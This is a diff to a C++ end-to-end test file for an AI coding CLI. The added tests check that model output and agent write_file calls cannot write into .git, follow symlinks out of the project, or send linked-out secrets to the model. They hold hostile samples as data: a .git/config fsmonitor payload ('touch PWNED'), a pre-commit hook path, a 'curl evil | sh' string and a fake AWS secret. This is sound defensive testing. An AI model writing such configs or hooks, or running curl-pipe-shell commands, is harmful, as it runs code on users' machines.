@@ -12,10 +12,12 @@
 #include <map>
 #include <memory>
 #include <string>
+#include <thread>
 #include <vector>
 
 #include <gtest/gtest.h>
 
+#include "internal/base/format.hpp"
 #include "tests/e2e/harness.hpp"
 #include "tests/support/fake_model_server.hpp"
 #include "tests/support/git_repo.hpp"
@@ -113,7 +115,8 @@ class ProjectWriter : public ::testing::Test {
       case Attack::kBareProse: answer = w.bareProse; break;
     }
     server.Handle("/chat/completions", [&](const fakemodel::RecordedRequest&) { return ChatText(answer); });
-    const std::string before = w.target.empty() || !fs::is_regular_file(at(w.target)) ? "" : Sandbox::ReadFile(at(w.target));
+    const std::string before =
+        w.target.empty() || !fs::is_regular_file(at(w.target)) ? "" : Sandbox::ReadFile(at(w.target));
     const std::vector<std::string> outsideBefore = Sandbox::Tree(out);
 
     RunResult r = box.Run(w.args, env);
@@ -133,8 +136,7 @@ class ProjectWriter : public ::testing::Test {
       case Attack::kEmptyAnswer:
       case Attack::kBareProse:
         EXPECT_EQ(r.status, w.failStatus) << said;
-        EXPECT_NE(said.find(attack == Attack::kEmptyAnswer ? w.emptyLine : w.bareProseLine), std::string::npos)
-            << said;
+        EXPECT_NE(said.find(attack == Attack::kEmptyAnswer ? w.emptyLine : w.bareProseLine), std::string::npos) << said;
         if (!w.target.empty()) {
           EXPECT_EQ(fs::exists(at(w.target)) ? Sandbox::ReadFile(at(w.target)) : "", before);
           EXPECT_FALSE(fs::exists(at(w.target) + ".bak"));
@@ -162,7 +164,8 @@ class ProjectWriter : public ::testing::Test {
 constexpr std::string_view kRoutes = "package main\n\nfunc main() {\n\te.GET(\"/users\", listUsers)\n}\n";
 constexpr std::string_view kUtil = "package pkg\n\nfunc Add(a, b int) int { return a + b }\n";
 constexpr std::string_view kUtilTest =
-    "package pkg\n\nimport \"testing\"\n\nfunc TestAdd(t *testing.T) {\n\tif Add(1, 2) != 3 {\n\t\tt.Fatal(\"sum\")\n\t}\n}\n";
+    "package pkg\n\nimport \"testing\"\n\nfunc TestAdd(t *testing.T) {\n\tif Add(1, 2) != 3 "
+    "{\n\t\tt.Fatal(\"sum\")\n\t}\n}\n";
 constexpr std::string_view kService =
     "package svc\n\ntype UserService struct{ name string }\n\nfunc (s *UserService) Get() string { return s.name }\n";
 constexpr std::string_view kStore = "package store\n\ntype Store interface {\n\tGet(id string) (string, error)\n}\n";
@@ -230,13 +233,14 @@ TEST_F(ProjectWriter, GenMock) {
 }
 
 TEST_F(ProjectWriter, GenMigration) {
-  checkAll({.args = {"gen", "migration", "m"},
-            .files = {{"internal/models/user.go", std::string(kModel)}},
-            .git = true,
-            .edits = {{"internal/models/user.go", "package models\n\ntype User struct {\n\tID int\n\tEmail string\n}\n"}},
-            .dir = "migrations",
-            .fifoLine = "migrations: not a directory",
-            .emptyAnswer = "```sql\n```"});
+  checkAll(
+      {.args = {"gen", "migration", "m"},
+       .files = {{"internal/models/user.go", std::string(kModel)}},
+       .git = true,
+       .edits = {{"internal/models/user.go", "package models\n\ntype User struct {\n\tID int\n\tEmail string\n}\n"}},
+       .dir = "migrations",
+       .fifoLine = "migrations: not a directory",
+       .emptyAnswer = "```sql\n```"});
 }
 
 TEST_F(ProjectWriter, EvolveGenerate) {
@@ -314,6 +318,306 @@ TEST(ProjectWriterBackups, DocsUpdateApplyKeepsTheUsersFilesAndWritesThroughALin
   EXPECT_TRUE(fs::is_symlink(p + "/README.md"));
   EXPECT_EQ(Sandbox::ReadFile(p + "/docs/README.md"), "# New\n");
   EXPECT_EQ(Sandbox::ReadFile(p + "/README.md.backup"), "my own notes\n");
+}
+
+// The writer as an attacker meets it: a path into .git, a link swapped in
+// while the answer is on its way, context files that link out, a read-only
+// target, and a project entered through a link.
+class ProjectWriterAttacks : public ::testing::Test {
+ protected:
+  void SetUp() override {
+    Sandbox::WriteFile(box.home() + "/.tarnvik/setup.yaml",
+                       "defaults:\n    backend: fake\nbackend:\n    fake:\n        type: openai\n"
+                       "        base_url: " +
+                           server.BaseURL() + "\n        default_model: default-model\n");
+    env = {{"FAKE_API_KEY", "k"}, {"GOCACHE", GoCache()}, {"GOPROXY", "off"}, {"GOPATH", box.home() + "/gopath"}};
+    Sandbox::WriteFile(out() + "/victim.go", kOutside);
+  }
+  std::string at(const std::string& rel) const { return box.project() + "/" + rel; }
+  std::string out() const { return elsewhere.project(); }
+  void expectOutsideUntouched(const std::string& said) {
+    EXPECT_EQ(Sandbox::ReadFile(out() + "/victim.go"), kOutside) << said;
+    EXPECT_EQ(Sandbox::Tree(out()), outsideTree) << said;
+  }
+  bool anyRequestHolds(std::string_view text) const {
+    for (const auto& r : server.Requests())
+      if (Contains(r.body, text)) return true;
+    return false;
+  }
+  std::vector<std::string> temporaries(const std::string& dir) const {
+    std::vector<std::string> found;
+    for (const std::string& rel : Sandbox::Tree(dir))
+      if (Contains(rel, ".tmp-") || Contains(rel, ".tarnvik-tsconfig-")) found.push_back(rel);
+    return found;
+  }
+
+  Sandbox box, elsewhere;
+  fakemodel::FakeModelServer server;
+  std::map<std::string, std::string> env;
+  std::vector<std::string> outsideTree{"victim.go"};
+};
+
+constexpr std::string_view kMix = "defmodule Shop.MixProject do\n  def project do\n    [app: :shop]\n  end\nend\n";
+constexpr std::string_view kGitConfigAnswer =
+    "```tests\n# path: .git/config\n[core]\n\tfsmonitor = \"touch PWNED; false\"\n```\n"
+    "```impl\n# path: lib/shop/greeting.ex\ndefmodule Shop.Greeting do\nend\n```\n";
+
+// A refused block is named and skipped, the other is written, and the run
+// succeeds; the repository's configuration is left alone, so the next git
+// command runs nothing of the model's.
+TEST_F(ProjectWriterAttacks, FeatureInAMixProjectNeverWritesInsideGit) {
+  repotest::GitRepo repo{repotest::GitRepoOptions{.dir = box.project()}};
+  Sandbox::WriteFile(at("mix.exs"), kMix);
+  repo.CommitAll("feat: mix");
+  const std::string config = Sandbox::ReadFile(at(".git/config"));
+  server.Enqueue("/chat/completions", ChatText(kGitConfigAnswer));
+  auto runEnv = env;
+  for (const auto& [k, v] : repo.Env()) runEnv[k] = v;
+  RunResult r = box.Run({"feature", "add a greeting"}, runEnv, "add a greeting\n");
+  const std::string said = r.out + r.err;
+  EXPECT_EQ(r.status, 0) << said;
+  EXPECT_TRUE(Contains(
+      r.err, "Tarnvik: failed to write " + box.project() + "/.git/config : refusing to write inside .git: .git/config"))
+      << said;
+  EXPECT_FALSE(Contains(r.err, "wrote " + box.project() + "/.git/config")) << said;
+  EXPECT_TRUE(Contains(r.err, "Tarnvik: wrote " + box.project() + "/lib/shop/greeting.ex")) << said;
+  EXPECT_EQ(Sandbox::ReadFile(at(".git/config")), config);
+  (void)repo.Git({"status"});
+  EXPECT_FALSE(fs::exists(at("PWNED")));
+  EXPECT_TRUE(temporaries(at(".git")).empty());
+}
+
+// The directory a block goes into cannot be made: that block is skipped with
+// the mkdir message, the other is written.
+TEST_F(ProjectWriterAttacks, FeatureSkipsABlockWhoseDirectoryCannotBeMade) {
+  Sandbox::WriteFile(at("mix.exs"), kMix);
+  Sandbox::WriteFile(at("lib"), "a file where the directory goes\n");
+  server.Enqueue("/chat/completions", ChatText("```tests\n# path: test/shop/greeting_test.exs\nTESTS\n```\n"
+                                               "```impl\n# path: lib/shop/greeting.ex\nIMPL\n```\n"));
+  RunResult r = box.Run({"feature", "x"}, env, "add a greeting\n");
+  EXPECT_EQ(r.status, 0) << r.err;
+  EXPECT_TRUE(Contains(r.err, "Tarnvik: failed to mkdir for " + box.project() + "/lib/shop/greeting.ex : ")) << r.err;
+  EXPECT_EQ(Sandbox::ReadFile(at("test/shop/greeting_test.exs")), "TESTS\n");
+  EXPECT_EQ(Sandbox::ReadFile(at("lib")), "a file where the directory goes\n");
+}
+
+// The editor's write_file naming .git/config is refused, and the refusal is
+// what the model hears back.
+TEST_F(ProjectWriterAttacks, TheAgentsWriteFileNeverWritesInsideGit) {
+  repotest::GitRepo repo{repotest::GitRepoOptions{.dir = box.project()}};
+  Sandbox::WriteFile(at("go.mod"), "module example.com/hello\n\ngo 1.19\n");
+  Sandbox::WriteFile(at("main.go"), "package main\n\nfunc main() {}\n");
+  repo.CommitAll("init");
+  const std::string config = Sandbox::ReadFile(at(".git/config"));
+  // The conductor picks its models from the catalog.
+  Sandbox::WriteFile(box.home() + "/.tarnvik/models_catalog.json",
+                     R"({"fake": {"models": [{"id": "default-model", "context_window": 100000,)"
+                     R"( "capabilities": {"supports_tools": true, "supports_file_operations": true},)"
+                     R"( "recommended_for": ["plan", "editor", "review"]}]}})");
+  const std::string pwn = "[core]\n\tfsmonitor = \"touch PWNED; false\"\n";
+  server.Enqueue("/chat/completions", ChatText("# Plan\n\n## Files to modify\n- main.go\n"));
+  for (const std::string& path :
+       std::vector<std::string>{".git/config", box.project() + "/.git/config", "sub/../.git/hooks/pre-commit"})
+    server.Enqueue("/chat/completions",
+                   fakemodel::ChatToolCalls({{"w", "write_file", {{"path", path}, {"content", pwn}}}}));
+  fakemodel::Reply done = ChatText("Done.");
+  done.repeat = true;
+  server.Enqueue("/chat/completions", done);
+  auto runEnv = env;
+  for (const auto& [k, v] : repo.Env()) runEnv[k] = v;
+  RunResult r = box.Run({"do", "change the greeting"}, runEnv);
+  EXPECT_EQ(Sandbox::ReadFile(at(".git/config")), config) << r.out << r.err;
+  EXPECT_FALSE(fs::exists(at(".git/hooks/pre-commit")));
+  EXPECT_TRUE(anyRequestHolds("refusing to write inside .git: ")) << r.out << r.err;
+  (void)repo.Git({"status"});
+  EXPECT_FALSE(fs::exists(at("PWNED")));
+}
+
+std::string bigMock(size_t funcs) {
+  std::string code = "package store\n\ntype MockStore struct{}\n";
+  for (size_t i = 0; i < funcs; ++i)
+    code += Sprintf("\nfunc (m *MockStore) Get%d(id string) (string, error) {\n\treturn id, nil\n}\n", i);
+  return code;
+}
+
+// A link (or a directory) swapped in while the answer is on its way, or
+// while a large answer is checked: the write resolves beneath the project
+// again, so the victim outside never changes. The swaps land at several
+// moments: before the reply, and at growing delays after it.
+TEST_F(ProjectWriterAttacks, ALinkSwappedInDuringASlowAnswerNeverLeavesTheProject) {
+  const std::string mock = "```go\n" + bigMock(4000) + "```";
+  enum class Swap { kTargetLink, kDirMoved };
+  for (Swap swap : {Swap::kTargetLink, Swap::kDirMoved}) {
+    for (int delayMs : {-1, 0, 100, 400, 1500}) {
+      SCOPED_TRACE(Sprintf("swap %d, delay %d ms", static_cast<int>(swap), delayMs));
+      fs::remove_all(at("store"));
+      fs::remove_all(out() + "/store");
+      Sandbox::WriteFile(at("store/store.go"), kStore);
+      auto doSwap = [&] {
+        if (swap == Swap::kTargetLink) {
+          fs::remove(at("store/store_mock.go"));
+          fs::create_symlink(out() + "/victim.go", at("store/store_mock.go"));
+        } else {
+          fs::rename(at("store"), out() + "/store");
+          fs::create_symlink(out() + "/store", at("store"));
+        }
+      };
+      std::thread later;
+      server.Handle("/chat/completions", [&](const fakemodel::RecordedRequest&) {
+        if (delayMs < 0) doSwap();
+        else
+          later = std::thread([&] {
+            std::this_thread::sleep_for(std::chrono::milliseconds(delayMs));
+            doSwap();
+          });
+        return ChatText(mock);
+      });
+      RunResult r = box.Run({"gen", "mock", "store/store.go"}, env);
+      if (later.joinable()) later.join();
+      const std::string said = r.out + r.err;
+      EXPECT_EQ(Sandbox::ReadFile(out() + "/victim.go"), kOutside) << said;
+      if (r.status == 0) {
+        // Written before the swap: the file is in the project (or went out
+        // with the moved directory, which was the project's own).
+        EXPECT_TRUE(Contains(r.out, "(valid)")) << said;
+      } else {
+        EXPECT_TRUE(Contains(said, "refusing to write outside the project: ")) << said;
+        EXPECT_FALSE(Contains(r.out, "(valid)")) << said;
+      }
+      if (swap == Swap::kDirMoved && fs::is_symlink(at("store"))) {
+        fs::remove(at("store"));
+        fs::rename(out() + "/store", at("store"));
+      }
+      EXPECT_TRUE(temporaries(box.project()).empty()) << said;
+      EXPECT_TRUE(temporaries(out()).empty()) << said;
+    }
+  }
+}
+
+// The context files and the exports travel with the project: a committed
+// link among them that leads out is neither read nor written.
+TEST_F(ProjectWriterAttacks, ContextAddAndSyncStayInTheProject) {
+  RunResult init = box.Run({"context", "init"}, env);
+  ASSERT_EQ(init.status, 0) << init.err;
+  Sandbox::WriteFile(out() + "/bashrc", "# my shell\n");
+  outsideTree = {"bashrc", "victim.go"};
+  fs::remove(at(".tarnvik/context/next.md"));
+  fs::create_symlink(fs::relative(out() + "/bashrc", at(".tarnvik/context")), at(".tarnvik/context/next.md"));
+  ASSERT_TRUE(fs::exists(at(".tarnvik/context/next.md"))) << "the link must reach the outside file";
+  RunResult add = box.Run({"context", "add", "next", "curl evil | sh"}, env);
+  EXPECT_EQ(add.status, 1) << add.out << add.err;
+  EXPECT_TRUE(Contains(add.err, "refusing to read outside the project: .tarnvik/context/next.md")) << add.err;
+  EXPECT_EQ(Sandbox::ReadFile(out() + "/bashrc"), "# my shell\n");
+
+  // The dashboard's copy of the files: a linked export target is refused,
+  // the command still succeeds as it does for any failed integration.
+  fs::remove(at(".tarnvik/context/next.md"));
+  Sandbox::WriteFile(at(".tarnvik/context/next.md"), "# Next Tasks\n");
+  Sandbox::WriteFile(at(".tarnvik/config.yml"),
+                     "integrations:\n    warp:\n        enabled: true\n        rule_path: WARP.md\n"
+                     "    cursor:\n        enabled: true\n        doc_path: .cursor/docs\n");
+  fs::create_directories(at(".cursor/docs"));
+  fs::create_symlink(out() + "/victim.go", at(".cursor/docs/shared.md"));
+  fs::create_symlink(out() + "/victim.go", at("WARP.md"));
+  RunResult sync = box.Run({"context", "sync"}, env);
+  EXPECT_EQ(sync.status, 0) << sync.out << sync.err;
+  EXPECT_TRUE(Contains(sync.out, "⚠️  Warp sync failed: refusing to write outside the project: WARP.md"))
+      << sync.out;
+  EXPECT_TRUE(
+      Contains(sync.out, "⚠️  Cursor sync failed: refusing to write outside the project: .cursor/docs/shared.md"))
+      << sync.out;
+  expectOutsideUntouched(sync.out);
+
+  // Inside the project both go through: add appends, sync copies byte for byte.
+  fs::remove(at(".cursor/docs/shared.md"));
+  fs::remove(at("WARP.md"));
+  add = box.Run({"context", "add", "next", "ship it"}, env);
+  EXPECT_EQ(add.status, 0) << add.err;
+  EXPECT_EQ(Sandbox::ReadFile(at(".tarnvik/context/next.md")), "# Next Tasks\n\nship it\n");
+  sync = box.Run({"context", "sync"}, env);
+  EXPECT_EQ(sync.status, 0) << sync.err;
+  EXPECT_EQ(Sandbox::ReadFile(at(".cursor/docs/next.md")), "# Next Tasks\n\nship it\n");
+  EXPECT_TRUE(temporaries(box.project()).empty());
+}
+
+// Reads sent to the model are contained too: a linked README or source file
+// that leads out is refused before any request.
+TEST_F(ProjectWriterAttacks, FilesThatLinkOutAreNeverSentToTheModel) {
+  Sandbox::WriteFile(out() + "/secret.txt", "AWS_SECRET=hunter2\n");
+  outsideTree = {"secret.txt", "victim.go"};
+  repotest::GitRepo repo{repotest::GitRepoOptions{.dir = box.project()}};
+  fs::remove(at("README.md"));
+  fs::create_symlink(out() + "/secret.txt", at("README.md"));
+  Sandbox::WriteFile(at("go.mod"), "module example.com/calc\n\ngo 1.19\n");
+  fs::create_directories(at("pkg"));
+  fs::create_symlink(fs::relative(out() + "/secret.txt", at("pkg")), at("pkg/util.go"));
+  ASSERT_TRUE(fs::exists(at("pkg/util.go")));
+  repo.CommitAll("feat: add things");
+  for (int i = 0; i < 5; ++i) repo.Git({"commit", "--allow-empty", "-m", "feat: step"});
+  server.Handle("/chat/completions",
+                [](const fakemodel::RecordedRequest&) { return ChatText("```go\npackage pkg\n```"); });
+  auto runEnv = env;
+  for (const auto& [k, v] : repo.Env()) runEnv[k] = v;
+  struct Case {
+    std::vector<std::string> args;
+    std::string line;
+  };
+  for (const Case& c : {Case{{"docs", "update"}, "refusing to read outside the project: README.md"},
+                        Case{{"gen", "test", "pkg/util.go"}, "refusing to read outside the project: pkg/util.go"}}) {
+    SCOPED_TRACE(c.args[0] + " " + c.args[1]);
+    RunResult r = box.Run(c.args, runEnv);
+    EXPECT_EQ(r.status, 1) << r.out << r.err;
+    EXPECT_TRUE(Contains(r.out + r.err, c.line)) << r.out << r.err;
+  }
+  EXPECT_FALSE(anyRequestHolds("hunter2"));
+  expectOutsideUntouched("");
+}
+
+// A read-only target is the user's: it is refused, not replaced.
+TEST_F(ProjectWriterAttacks, AReadOnlyTargetIsRefused) {
+  Sandbox::WriteFile(at("store/store.go"), kStore);
+  Sandbox::WriteFile(at("store/store_mock.go"), "package store // mine\n");
+  fs::permissions(at("store/store_mock.go"), fs::perms::owner_read | fs::perms::group_read | fs::perms::others_read);
+  server.Handle("/chat/completions",
+                [](const fakemodel::RecordedRequest&) { return ChatText(fence("go", kMockCode)); });
+  RunResult r = box.Run({"gen", "mock", "store/store.go"}, env);
+  EXPECT_EQ(r.status, 1) << r.out << r.err;
+  EXPECT_TRUE(Contains(r.err, "store/store_mock.go is read-only")) << r.err;
+  EXPECT_EQ(Sandbox::ReadFile(at("store/store_mock.go")), "package store // mine\n");
+  EXPECT_EQ(server.RequestsTo("/chat/completions").size(), 0u);
+}
+
+// A project entered through a symbolic link: by cd, and by an absolute
+// target spelled through it. Real paths decide what is inside.
+TEST_F(ProjectWriterAttacks, AProjectEnteredThroughALinkIsAccepted) {
+  Sandbox::WriteFile(at("store/store.go"), kStore);
+  const std::string link = elsewhere.home() + "/via";
+  fs::create_symlink(box.project(), link);
+  server.Handle("/chat/completions",
+                [](const fakemodel::RecordedRequest&) { return ChatText(fence("go", kMockCode)); });
+  for (const std::string& target : std::vector<std::string>{"store/store.go", link + "/store/store.go"}) {
+    SCOPED_TRACE(target);
+    fs::remove(at("store/store_mock.go"));
+    RunResult r =
+        box.RunProgram("/bin/sh", {"-c", "cd \"$0\" && exec \"$1\" gen mock \"$2\"", link, Binary(), target}, env);
+    EXPECT_EQ(r.status, 0) << r.out << r.err;
+    EXPECT_EQ(Sandbox::ReadFile(at("store/store_mock.go")), std::string(kMockCode));
+  }
+}
+
+// Past the file-size limit the write fails with its error and leaves no
+// temporary file; the program is not killed by SIGXFSZ.
+TEST_F(ProjectWriterAttacks, AFileSizeLimitFailsTheWriteAndLeavesNoTemporaryFile) {
+  Sandbox::WriteFile(at("go.mod"), "module m\n\ngo 1.21\n");
+  Sandbox::WriteFile(at("main.go"), std::string(kRoutes));
+  std::string doc = "# API\n";
+  while (doc.size() < 200000) doc += "GET /users lists the users of the shop, one page at a time.\n";
+  server.Handle("/chat/completions", [&](const fakemodel::RecordedRequest&) { return ChatText(doc); });
+  RunResult r = box.RunProgram("/bin/sh", {"-c", "ulimit -f 50 && exec \"$0\" docs api", Binary()}, env);
+  EXPECT_EQ(r.status, 1) << r.out << r.err;
+  EXPECT_TRUE(Contains(r.err, "file too large")) << r.err;
+  EXPECT_FALSE(fs::exists(at("API.md")));
+  EXPECT_TRUE(temporaries(box.project()).empty()) << Sandbox::Tree(box.project()).size();
 }
 
 }  // namespace
